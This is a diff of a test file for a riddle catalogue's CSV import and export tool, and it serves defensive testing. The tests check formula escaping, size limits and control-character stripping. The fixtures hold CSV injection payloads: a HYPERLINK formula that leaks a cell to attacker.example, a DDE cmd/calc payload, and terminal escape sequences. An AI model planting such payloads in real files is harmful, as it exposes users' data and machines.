@@ -1,10 +1,12 @@
 import { spawnSync } from 'node:child_process';
 import { get } from 'node:http';
-import { cpSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
+import { closeSync, cpSync, mkdirSync, mkdtempSync, openSync, readdirSync, readFileSync, rmSync, statSync, symlinkSync, truncateSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join, resolve } from 'node:path';
 import { afterAll, afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { startTestServer } from '@test-support/testServer';
+// @ts-expect-error -- the tool is plain JavaScript, without types
+import { parseCsv } from '../../tools/content/csv.mjs';
 
 // The operator's command, run as they run it, on a content folder of the test's own.
 const repoRoot = resolve(import.meta.dirname, '../..');
@@ -25,11 +27,11 @@ interface Riddle {
 // Enough of a PNG for the check, which looks at the signature only.
 const png = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');
 
-function run(command: string, args: string[], place: { contentDir: string; cwd: string }) {
+function run(command: string, args: string[], place: { contentDir: string; cwd: string; env?: Record<string, string> }) {
   const result = spawnSync(process.execPath, [command, ...args], {
     cwd: repoRoot,
     encoding: 'utf8',
-    env: { ...process.env, CONTENT_DIR: place.contentDir, INIT_CWD: place.cwd },
+    env: { ...process.env, CONTENT_DIR: place.contentDir, INIT_CWD: place.cwd, ...place.env },
   });
   return { status: result.status, stdout: result.stdout, stderr: result.stderr };
 }
@@ -66,6 +68,12 @@ describe('the catalogue spreadsheets: import and export', () => {
   const english = (): Riddle[] => JSON.parse(readFileSync(join(fixtures, 'English.json'), 'utf8')) as Riddle[];
   const served = (language: string) => readFileSync(join(content, 'catalogue', `${language}.json`), 'utf8');
   const importing = (...args: string[]) => run(catalogueCommand, ['import', ...args], { contentDir: content, cwd: root });
+  /** Exports the English sheet into the operator's folder; answers the file. */
+  const exportTo = (name: string) => {
+    const result = run(catalogueCommand, ['export', 'English', name], { contentDir: content, cwd: root });
+    expect(result.stderr).toBe('');
+    return [join(root, name)] as const;
+  };
 
   beforeEach(() => {
     // A small catalogue of three riddles (ids 0, 1 and 3) served in three languages, and the
@@ -109,6 +117,75 @@ describe('the catalogue spreadsheets: import and export', () => {
     expect(result.stderr).toContain('Nothing was written: 10 problem(s).');
     expect(result.stdout).not.toContain('written');
     expect(snapshot(root)).toEqual(before);
+  });
+
+  it('marks the cells a spreadsheet would run as formulas, and import takes exactly that mark off again', () => {
+    const texts = {
+      title: '=HYPERLINK("http://attacker.example/?leak="&A1,"Click")',
+      riddletext: '+1+1',
+      answerText: "-2+3+cmd|' /C calc'!A0",
+      rigoletto1: '@SUM(A1:A9)',
+      rigoletto2: '- a hint that begins with a dash',
+      rigoletto3: "'-already marked by hand",
+      rigoletto4: "''=two apostrophes",
+      rigoletto5: "'an apostrophe, then text",
+    };
+    const sheet = join(content, 'catalogue', 'English.json');
+    const riddles = JSON.parse(readFileSync(sheet, 'utf8')) as Riddle[];
+    Object.assign(riddles[0] as Riddle, texts);
+    writeFileSync(sheet, `${JSON.stringify(riddles, null, 2)}\n`);
+    // The sheet as the import writes it, so that the round trip can be compared byte for byte.
+    expect(importing(...exportTo('first.csv'), 'English').status).toBe(0);
+    const written = readFileSync(sheet);
+
+    const exported = exportTo('English.csv');
+    const { rows } = parseCsv(readFileSync(exported[0], 'utf8'), []) as { rows: string[][] };
+    const header = rows[0] as string[];
+    const row = rows[1] as string[];
+    const cell = (name: string) => row[header.indexOf(name)];
+    expect(cell('title')).toBe(`'${texts.title}`);
+    expect(cell('riddletext')).toBe("'+1+1");
+    expect(cell('answerText')).toBe(`'${texts.answerText}`);
+    expect(cell('rigoletto1')).toBe("'@SUM(A1:A9)");
+    expect(cell('rigoletto2')).toBe(`'${texts.rigoletto2}`);
+    expect(cell('rigoletto3')).toBe(`'${texts.rigoletto3}`);
+    expect(cell('rigoletto4')).toBe(`'${texts.rigoletto4}`);
+    expect(cell('rigoletto5')).toBe(texts.rigoletto5);
+    expect(rows.flat().filter((text: string) => /^[=+\-@\t\r]/.test(text))).toEqual([]);
+
+    rmSync(sheet);
+    const imported = importing(exported[0], 'English');
+    expect(imported.stderr).toBe('');
+    expect(imported.status).toBe(0);
+    expect(readFileSync(sheet).equals(written)).toBe(true);
+    expect((JSON.parse(readFileSync(sheet, 'utf8')) as Riddle[])[0]).toMatchObject(texts);
+  });
+
+  it('refuses a spreadsheet above the size limit before reading it, with the setting that allows more', () => {
+    const huge = join(root, 'huge.csv');
+    // 300 MB that take no room: a file with a hole.
+    closeSync(openSync(huge, 'w'));
+    truncateSync(huge, 300 * 1024 * 1024);
+    const before = snapshot(content);
+    const result = importing('huge.csv', 'English');
+    expect(result.status).toBe(1);
+    expect(errorLines(result.stderr)).toEqual(['huge.csv: the file is 300 MB, more than the 20 MB a catalogue spreadsheet may take; check it is the right file (to read a larger one, set CATALOGUE_MAX_MB)']);
+    expect(snapshot(content)).toEqual(before);
+
+    const small = run(catalogueCommand, ['import', 'clean.csv', 'English'], { contentDir: content, cwd: root, env: { CATALOGUE_MAX_MB: '0.001' } });
+    expect(errorLines(small.stderr)).toEqual([expect.stringMatching(/^clean\.csv: the file is 0(\.\d)? MB, more than the 0 MB a catalogue spreadsheet may take/)]);
+    expect(run(catalogueCommand, ['import', 'clean.csv', 'English'], { contentDir: content, cwd: root, env: { CATALOGUE_MAX_MB: '1' } }).status).toBe(0);
+  });
+
+  it('prints the texts of a file without their control characters', () => {
+    const csv = readFileSync(join(fixtures, 'clean.csv'), 'utf8');
+    writeFileSync(join(root, 'bad\u001b[1m.csv'), csv.replace('rigoletto2', 'rigoletto2\u001b]0;owned\u0007\u001b[2J\u009b31m'));
+    const result = importing('bad\u001b[1m.csv', 'English');
+    expect(result.status).toBe(1);
+    expect(result.stderr).toContain('is not a member of a riddle');
+    // eslint-disable-next-line no-control-regex -- finding them is the point
+    expect(result.stderr).not.toMatch(/[\u0000-\u0009\u000b-\u001f\u007f-\u009f]/);
+    expect(errorLines(result.stderr)[0]).toBe('bad [1m.csv row 1, column H: "rigoletto2 ]0;owned  [2J 31m" is not a member of a riddle (id, title, riddletext, riddleImage, answerText, answerImage, rigoletto1, rigoletto2, rigoletto3, rigoletto4, rigoletto5, learnMore, guideToInvestigators)');
   });
 
   it.each([
